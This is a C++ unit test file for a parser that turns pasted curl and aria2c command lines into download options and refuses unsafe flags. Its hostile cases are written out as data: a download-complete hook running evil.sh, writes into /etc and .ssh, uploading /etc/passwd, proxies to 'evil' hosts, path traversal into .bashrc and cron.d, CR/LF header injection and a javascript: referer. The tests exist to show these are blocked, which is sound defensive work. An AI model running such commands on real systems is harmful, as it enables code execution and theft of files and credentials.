/*
 * Tests how PastedCommand reads a pasted curl or aria2c command line into a tool, links, download
 * options, a list of refused options and an error. Each case hands a string to the static Parse
 * and checks the fields of the result, with LooksLikeCommand as the quick test of whether a paste
 * is a command at all. The refused cases require that an option outside the readable fields is
 * named but its value is stored nowhere. The caught cases require that whatever Parse does fill
 * must still pass options.check.
 */
#include "service/wayin/PastedCommand.h"

#include "sys_printers.h"

#include <gtest/gtest.h>

namespace {

// What Chromium's "Copy as cURL (bash)" gives for a download.
const char *ChromiumBash = R"(curl 'https://files.example/get/report%20final.pdf?id=7' \
  -H 'accept: text/html,application/xhtml+xml' \
  -H 'accept-language: zh-CN,zh;q=0.9' \
  -b 'session=abc123; theme=dark' \
  -H 'referer: https://files.example/list' \
  -H $'user-agent: Mozilla/5.0 (X11; Linux x86_64) \'quoted\'' \
  --compressed)";

// The same request as "Copy as cURL (cmd)".
const char *ChromiumCmd = "curl ^\"https://files.example/get/report^%^20final.pdf?id=7^\" ^\r\n"
                          "  -H ^\"accept: text/html,application/xhtml+xml^\" ^\r\n"
                          "  -H ^\"accept-language: zh-CN,zh;q=0.9^\" ^\r\n"
                          "  -b ^\"session=abc123; theme=dark^\" ^\r\n"
                          "  -H ^\"referer: https://files.example/list^\" ^\r\n"
                          "  -H ^\"user-agent: Mozilla/5.0 (X11; Linux x86_64) 'quoted'^\" ^\r\n"
                          "  --compressed";

TEST(PastedCommand, ReadsABrowsersCurlInBashAndCmdQuoting)
{
    // Both quotings must give the same link: in the cmd text each ^ escapes the character after
    // it, so ^%^20 reads as %20, and that %20 stays encoded rather than becoming a space.
    const QString expectedLinks[] = {
        QStringLiteral("https://files.example/get/report%20final.pdf?id=7"),
        QStringLiteral("https://files.example/get/report%20final.pdf?id=7")};
    int n = 0;
    for (const char *text : {ChromiumBash, ChromiumCmd}) {
        SCOPED_TRACE(text);
        ASSERT_TRUE(PastedCommand::LooksLikeCommand(QString::fromUtf8(text)));
        const PastedCommand c = PastedCommand::Parse(QString::fromUtf8(text));
        EXPECT_TRUE(c.error.isEmpty()) << c.error.toStdString();
        EXPECT_EQ(c.tool, PastedCommand::Tool::Curl);
        EXPECT_EQ(c.links, QStringList{expectedLinks[n++]});
        // A -b value made of name=value pairs fills cookie, whereas a -b naming a file is refused
        // in HostileCases.
        EXPECT_EQ(c.options.cookie, QStringLiteral("session=abc123; theme=dark"));
        EXPECT_EQ(c.options.referer, QStringLiteral("https://files.example/list"));
        // The bash $'…' form turns \' into a plain quote, while the cmd form holds the quote as
        // typed; both must read the same.
        EXPECT_EQ(c.options.userAgent, QStringLiteral("Mozilla/5.0 (X11; Linux x86_64) 'quoted'"));
        // Only the accept headers stay in headers, in paste order; the referer and user-agent
        // headers go to their own fields instead of appearing here too.
        EXPECT_EQ(c.options.headers, (QStringList{"accept: text/html,application/xhtml+xml",
                                                  "accept-language: zh-CN,zh;q=0.9"}));
        // --compressed is accepted without being listed, so refused stays empty.
        EXPECT_TRUE(c.refused.isEmpty()) << c.refused.join(' ').toStdString();
        // What was read from a browser's paste passes the same check that typed values go through.
        EXPECT_TRUE(c.options.check(1, false).ok);
    }
}

TEST(PastedCommand, ReadsLoginOutputAndAttachedValues)
{
    // Covers grouped short flags (-sSL), values glued to their flag (-oout.iso, -A"UA 1"), the
    // link given by --url and the referer given by -e.
    const PastedCommand c =
        PastedCommand::Parse(QStringLiteral("curl -sSL -u 'ann:p@ss:word' -oout.iso -A\"UA 1\" "
                                            "--url ftp://h/x.iso -e https://h/"));
    EXPECT_EQ(c.links, QStringList{"ftp://h/x.iso"});
    EXPECT_EQ(c.options.user, QStringLiteral("ann"));
    // -u splits at the first colon only, so the later colon stays in the password.
    EXPECT_EQ(c.options.password, QStringLiteral("p@ss:word"));
    EXPECT_EQ(c.options.out, QStringLiteral("out.iso"));
    EXPECT_EQ(c.options.userAgent, QStringLiteral("UA 1"));
    EXPECT_EQ(c.options.referer, QStringLiteral("https://h/"));
    EXPECT_TRUE(c.refused.isEmpty());
}

TEST(PastedCommand, ReadsAnAria2Command)
{
    const PastedCommand c = PastedCommand::Parse(QStringLiteral(
        "aria2c --header='Authorization: Bearer t0k' --header \"Cookie: a=1\" -U agent "
        "--referer=https://r/ -o name.bin --http-user=u --http-passwd=pw "
        "http://m1/f.bin http://m2/f.bin"));
    EXPECT_TRUE(c.error.isEmpty());
    EXPECT_EQ(c.tool, PastedCommand::Tool::Aria2);
    // Two bare links in an aria2c paste are both kept and flagged as mirrors.
    EXPECT_EQ(c.links, (QStringList{"http://m1/f.bin", "http://m2/f.bin"}));
    EXPECT_TRUE(c.linksAreMirrors);
    // A Cookie: header is moved into cookie without its name, while other headers stay in headers.
    EXPECT_EQ(c.options.headers, QStringList{"Authorization: Bearer t0k"});
    EXPECT_EQ(c.options.cookie, QStringLiteral("a=1"));
    EXPECT_EQ(c.options.userAgent, QStringLiteral("agent"));
    EXPECT_EQ(c.options.referer, QStringLiteral("https://r/"));
    EXPECT_EQ(c.options.out, QStringLiteral("name.bin"));
    EXPECT_EQ(c.options.user, QStringLiteral("u"));
    EXPECT_EQ(c.options.password, QStringLiteral("pw"));
}

// One paste holding an option Parse must refuse, paired with the option name the refusal must
// mention.
struct HostileCase
{
    const char *text;
    const char *refused; // an option named in the message
};

// Nothing in a paste reaches an engine option outside the fields above: the
// option is named, its value taken nowhere.
const HostileCase HostileCases[] = {
    {"aria2c --on-download-complete=/tmp/evil.sh http://h/a", "--on-download-complete"},
    {"aria2c --on-download-complete /tmp/evil.sh http://h/a", "--on-download-complete"},
    {"aria2c -d /etc http://h/a", "-d"},
    {"aria2c --dir=/root/.ssh http://h/a", "--dir"},
    {"aria2c --rpc-secret=x --enable-rpc --rpc-listen-all=true http://h/a", "--rpc-listen-all"},
    {"aria2c --conf-path=/tmp/x.conf http://h/a", "--conf-path"},
    {"aria2c -i /tmp/list.txt http://h/a", "-i"},
    {"aria2c --load-cookies=/home/u/.mozilla/cookies.sqlite http://h/a", "--load-cookies"},
    {"aria2c --allow-overwrite=true --auto-file-renaming=false http://h/a", "--allow-overwrite"},
    {"aria2c --all-proxy=http://evil:8080 http://h/a", "--all-proxy"},
    {"curl -K /tmp/curlrc http://h/a", "-K"},
    {"curl -b /home/u/cookies.txt http://h/a", "-b"},
    {"curl --output-dir /etc -O http://h/a", "--output-dir"},
    {"curl -x http://evil:3128 http://h/a", "-x"},
    {"curl -d 'secret=1' http://h/a", "-d"},
    {"curl -X POST http://h/a", "-X"},
    {"curl -k http://h/a", "-k"},
    {"curl -sk http://h/a", "-sk"},
    {"curl -T /etc/passwd http://h/a", "-T"},
};

TEST(PastedCommand, NamesEveryOptionItDoesNotTake)
{
    // For each case the link is still read, the option is listed in refused and in refusedMessage,
    // and options stays empty.
    for (const HostileCase &c : HostileCases) {
        SCOPED_TRACE(c.text);
        const PastedCommand p = PastedCommand::Parse(QString::fromUtf8(c.text));
        EXPECT_EQ(p.links, QStringList{"http://h/a"});
        // The -sk case expects the whole group -sk to be named, not just -k.
        EXPECT_TRUE(p.refused.contains(QString::fromUtf8(c.refused)))
            << p.refused.join(' ').toStdString();
        EXPECT_TRUE(p.refusedMessage().contains(QString::fromUtf8(c.refused)));
        // None of it lands in a field: every field is empty.
        EXPECT_TRUE(p.options.empty());
    }
}

// refusedMessage names options only: a value joined by = and a value given as the next argument
// are both left out.
TEST(PastedCommand, AValueOfARefusedOptionIsNeverShown)
{
    const PastedCommand p = PastedCommand::Parse(
        QStringLiteral("aria2c --rpc-secret=hunter2 --rpc-user hunter3 http://h/a"));
    EXPECT_FALSE(p.refusedMessage().contains(QStringLiteral("hunter2")));
    EXPECT_FALSE(p.refusedMessage().contains(QStringLiteral("hunter3")));
    EXPECT_TRUE(p.refusedMessage().contains(QStringLiteral("--rpc-secret")));
}

// Pastes whose fields are filled but are caught by the check before sending.
TEST(PastedCommand, WhatItFillsIsCheckedLikeTypedValues)
{
    // Each paste fills a field that Parse accepts, yet check must reject it: a path climbing up,
    // an absolute path, a CR or LF inside a header or agent, and a javascript: referer.
    const char *caught[] = {
        "curl -o ../../.bashrc http://h/a",
        "curl -o /etc/cron.d/x http://h/a",
        "curl -H $'X-A: 1\\r\\nX-Injected: 2' http://h/a",
        "curl -A $'agent\\n--on-download-complete=x' http://h/a",
        "aria2c --header=$'Cookie: a=1\\nb' http://h/a",
        "curl -e 'javascript:alert(1)' http://h/a",
    };
    for (const char *text : caught) {
        SCOPED_TRACE(text);
        const PastedCommand p = PastedCommand::Parse(QString::fromUtf8(text));
        EXPECT_EQ(p.links, QStringList{"http://h/a"});
        EXPECT_FALSE(p.options.check(1, false).ok);
    }
}

TEST(PastedCommand, SaysWhatItCannotRead)
{
    // An unclosed quote, a command with no link, and a tool other than curl or aria2c each set
    // error.
    EXPECT_FALSE(PastedCommand::Parse(QStringLiteral("curl 'http://h/a")).error.isEmpty());
    EXPECT_FALSE(PastedCommand::Parse(QStringLiteral("curl -s")).error.isEmpty());
    EXPECT_FALSE(PastedCommand::Parse(QStringLiteral("wget http://h/a")).error.isEmpty());
    // A link with a control character in it is refused whole, in both tools
    // and wherever the link stands, never cut into lines or dropped unsaid.
    for (const char *text : {"curl $'http://h/a\\r\\nX: y'", "curl --url $'http://h/a\\tb'",
                             "aria2c http://h/ok $'http://h/a\\x0b'"}) {
        const PastedCommand p = PastedCommand::Parse(QString::fromUtf8(text));
        EXPECT_TRUE(p.links.isEmpty()) << text;
        EXPECT_FALSE(p.error.isEmpty()) << text;
    }
    // The tool name must be the first word, possibly after spaces, a path or a .exe suffix; curl
    // inside a link does not count.
    EXPECT_FALSE(PastedCommand::LooksLikeCommand(QStringLiteral("http://h/curl")));
    EXPECT_TRUE(PastedCommand::LooksLikeCommand(QStringLiteral("  /usr/bin/aria2c http://h/a")));
    EXPECT_TRUE(PastedCommand::LooksLikeCommand(QStringLiteral("curl.exe ^\"http://h/a^\"")));
}

} // namespace
